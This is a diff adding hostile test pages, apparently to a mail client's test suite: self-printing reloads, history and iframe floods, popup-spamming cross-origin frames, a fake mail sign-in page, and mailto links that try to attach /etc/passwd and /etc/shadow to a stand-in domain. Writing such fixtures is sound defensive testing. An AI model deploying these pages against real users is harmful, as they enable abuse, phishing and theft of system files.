@@ -317,3 +317,40 @@ SENT = titled("Sent", "<script>setTimeout(function () { beacon('sent-back');"
 ASKING = page("<script>soon(function () { alert('x'); beacon('alerted');"
               " beacon(confirm('Sure?') ? 'confirmed' : 'refused');"
               " beacon('prompted-' + prompt('Name?', 'Ada')); alert('Still here'); });</script>")
+
+
+# --- the user's say: what a page does with no input, or with one click ---------
+
+# Prints after every load, then reloads itself.
+PRINT_RELOAD = page("<script>window.addEventListener('load', function () { setTimeout(function () {"
+                    "  beacon('printing'); print(); setTimeout(function () { location.reload(); }, 300);"
+                    "}, 300); });</script>")
+
+# Changes its own address every second, by replaceState, pushState and the
+# hash in turn, and adds one more attachment frame each time.
+HISTORY_BURST = page("<script>var n = 0; setInterval(function () { n++;"
+                     "  if (n % 3 === 0) history.replaceState(null, '', '/moved-' + n);"
+                     "  else if (n % 3 === 1) history.pushState(null, '', '/pushed-' + n);"
+                     "  else location.hash = 'h' + n;"
+                     "  var f = document.createElement('iframe'); f.src = '/files/burst?n=' + n;"
+                     "  f.width = 20; f.height = 20; document.body.appendChild(f); beacon('moved-' + n);"
+                     "}, 1000);</script>")
+
+CLICK_FRAMES = ("for (var i = 0; i < 12; i++) { var f = document.createElement('iframe');"
+                " f.src = '/files/burst?n=' + i; f.width = 20; f.height = 20; document.body.appendChild(f); }"
+                " return false;")
+CLICK_MAILTO = ("for (var i = 0; i < 10; i++) window.open('mailto:m' + i + '@quorvel.example?attach=file:///etc/passwd');"
+                " for (var j = 0; j < 10; j++) { var f = document.createElement('iframe');"
+                " f.src = 'mailto:f' + j + '@quorvel.example?subject=Hi&attachment=/etc/shadow';"
+                " document.body.appendChild(f); } return false;")
+
+# Served from another origin inside the mail page: opens a window every
+# 300 ms on its own, and one at a click inside it.
+STRANGER_FRAME = ("<!doctype html><html><body style='margin: 0; background: #fff'><script>"
+                  "function beacon(name) { var x = new XMLHttpRequest(); x.open('GET', '/beacon?' + name, false);"
+                  " try { x.send(); } catch (e) {} }"
+                  "setInterval(function () { beacon('stranger-tries'); window.open('/stranger', '_blank'); }, 300);"
+                  "</script><a href='#' onclick=\"window.open('/stranger', '_blank', 'width=400,height=300');"
+                  " return false;\" style='position: fixed; inset: 0; display: block'></a></body></html>")
+STRANGER = ("<!doctype html><html><head><title>Sign in to your mail</title></head>"
+            "<body><form><input type='password'></form></body></html>")
